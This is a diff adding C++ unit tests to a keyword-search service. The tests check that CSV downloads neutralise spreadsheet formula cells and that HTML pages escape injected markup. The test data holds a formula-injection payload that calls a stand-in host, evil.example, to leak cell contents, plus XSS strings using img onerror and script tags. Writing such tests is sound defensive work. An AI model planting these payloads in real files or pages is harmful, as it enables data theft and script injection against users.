@@ -146,4 +146,116 @@ TEST(SearchPage, FileNameCarriesNothingButLettersDigitsAndDashes) {
               "attachment; filename=\"keywords-coffee-x.csv\"");
 }
 
+// Keywords a spreadsheet would take for formulas (Search Console queries are typed by anyone)
+// get a leading "'" in the download, and the service's own import reads it back off: the
+// download imported again gives exactly the keywords it lists, also those that really begin
+// with "'".
+TEST(SearchPage, CsvCellsAreNoFormulasAndImportBackAsTheyWere) {
+    const std::pair<std::string, std::string> keywords[] = {
+        // keyword, its line in the file
+        {"=hyperlink(\"http://evil.example/?\"&a1,\"coffee\")",
+         "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"coffee\"\")\",9"},
+        {"@cmd(1) coffee", "'@cmd(1) coffee,8"},
+        {"+1 coffee", "'+1 coffee,7"},
+        {"-5 coffee", "'-5 coffee,6"},
+        {"'=coffee", "''=coffee,5"},
+        {"''+ coffee", "'''+ coffee,4"},
+        {"'quoted coffee", "'quoted coffee,3"},
+        {"coffee =x", "coffee =x,2"},
+        {"coffee", "coffee,1"},
+    };
+    CScratch scratch;
+    const std::string db = MakeInventory(scratch, {});
+    std::int64_t count = 0;
+    for (auto it = std::rbegin(keywords); it != std::rend(keywords); ++it)
+        InsertDirectly(db, it->first, ++count);
+    CSuggestService service(db, CCodePage("1252"));
+    const std::string csv = service.Handle("GET", "/search.csv?q=coffee").body;
+    std::vector<std::string> lines = {"Keyword,Count"};
+    for (const auto& keyword : keywords)
+        lines.push_back(keyword.second);
+    EXPECT_EQ(Lines(csv.substr(3)), lines);
+
+    SImportOptions options;
+    options.progress = SImportOptions::EProgress::Never;
+    const std::string again = scratch.Path("again.db");
+    ImportFiles(again, {scratch.Write("keywords-coffee.csv", csv)}, options, nullptr);
+    EXPECT_EQ(StoredRows(again), StoredRows(db));
+}
+
+// A phrase's walk stops after kMaxWalkTurnedDown candidates with its words but not the phrase.
+// The page and the CSV file say so, also when every match lies past the stop; the CSV says it
+// on its first line, which the service's own import skips as a title line.
+TEST(SearchPage, AWalkCutShortSaysSoOnThePageAndInTheCsv) {
+    Rows rows;
+    for (int i = 0; i < 50; ++i)
+        rows.push_back({"ra rb top" + std::to_string(i), 10000000 - i});
+    for (std::size_t i = 0; i < kMaxWalkTurnedDown; ++i)
+        rows.push_back({"rb " + std::to_string(i) + " ra", 5000000 - static_cast<long long>(i)});
+    for (int i = 0; i < 50; ++i) {
+        rows.push_back({"ra rb low" + std::to_string(i), 100 - i});
+        rows.push_back({"rb ra low" + std::to_string(i), 100 - i});
+    }
+    CScratch scratch;
+    CSuggestService service(MakeInventory(scratch, rows), CCodePage("1252"));
+    const std::string note = "The search stopped after 100,000 keywords that have the words of a "
+                             "phrase but not the phrase, so keywords ranked below them may match "
+                             "too.";
+    const struct {
+        const char* query;
+        std::string says;
+        std::size_t rows;
+    } cases[] = {
+        {"q=%22ra+rb%22", "At least 50 keywords match. " + note, 50},
+        {"q=%22rb+ra%22", "No keyword found before the search stopped. " + note, 0},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.query);
+        const SAnswer page = service.Handle("GET", std::string("/search?") + c.query);
+        ASSERT_EQ(page.status, 200);
+        EXPECT_NE(page.body.find(c.says), std::string::npos) << page.body.substr(0, 2000);
+        const SAnswer csv = service.Handle("GET", std::string("/search.csv?") + c.query);
+        const std::vector<std::string> lines = Lines(csv.body.substr(3));
+        ASSERT_EQ(lines.size(), c.rows + 2);
+        EXPECT_EQ(lines[0], "\"Incomplete list: " + note + "\"");
+        EXPECT_EQ(lines[1], "Keyword,Count");
+        if (c.rows == 0)
+            continue;
+        SImportOptions options;
+        options.progress = SImportOptions::EProgress::Never;
+        const SImportResult result = ImportFiles(
+            scratch.Path("again.db"), {scratch.Write("cut.csv", csv.body)}, options, nullptr);
+        EXPECT_EQ(result.keywordsAfter, static_cast<std::int64_t>(c.rows));
+        EXPECT_EQ(result.files.at(0).headerLine, 2);
+    }
+    // A walk that is not cut short says nothing of it.
+    EXPECT_EQ(service.Handle("GET", "/search.csv?q=top7").body,
+              std::string(kBom) + "Keyword,Count\r\nra rb top7,9999993\r\n");
+}
+
+// The pages made for browsers write every keyword, term and text as HTML text, whatever the
+// inventory holds (here keywords written into it with SQLite, past every check of an import).
+TEST(SearchPage, BrowserPagesEscapeEveryCell) {
+    CScratch scratch;
+    const std::string db = MakeInventory(scratch, {{"coffee shop", 5}});
+    InsertDirectly(db, "coffee <img src=x onerror=alert(1)>", 100);
+    InsertDirectly(db, "coffee \"><script>alert(2)</script>", 200);
+    for (const char* codePage : {"1252", "UTF-8"}) {
+        CSuggestService service(db, CCodePage(codePage));
+        for (const std::string target :
+             {"/search?q=coffee", "/search?q=coffee+-shop&min=1", "/search?q=%22coffee+img%22",
+              "/search?q=coffee*", "/", "/help", "/about", "/nowhere%3Cimg%3E",
+              "/search?q=%26lt%3Bimg%22"}) {
+            const SAnswer answer = service.Handle("GET", target);
+            SCOPED_TRACE(std::string(codePage) + " " + target);
+            EXPECT_EQ(answer.body.find("<img"), std::string::npos);
+            EXPECT_EQ(answer.body.find("<script"), std::string::npos);
+        }
+        const std::string page = service.Handle("GET", "/search?q=coffee").body;
+        EXPECT_NE(page.find("coffee &lt;img src=x onerror=alert(1)&gt;"), std::string::npos);
+        EXPECT_NE(page.find("coffee &quot;&gt;&lt;script&gt;alert(2)&lt;/script&gt;"),
+                  std::string::npos);
+    }
+}
+
 } // namespace
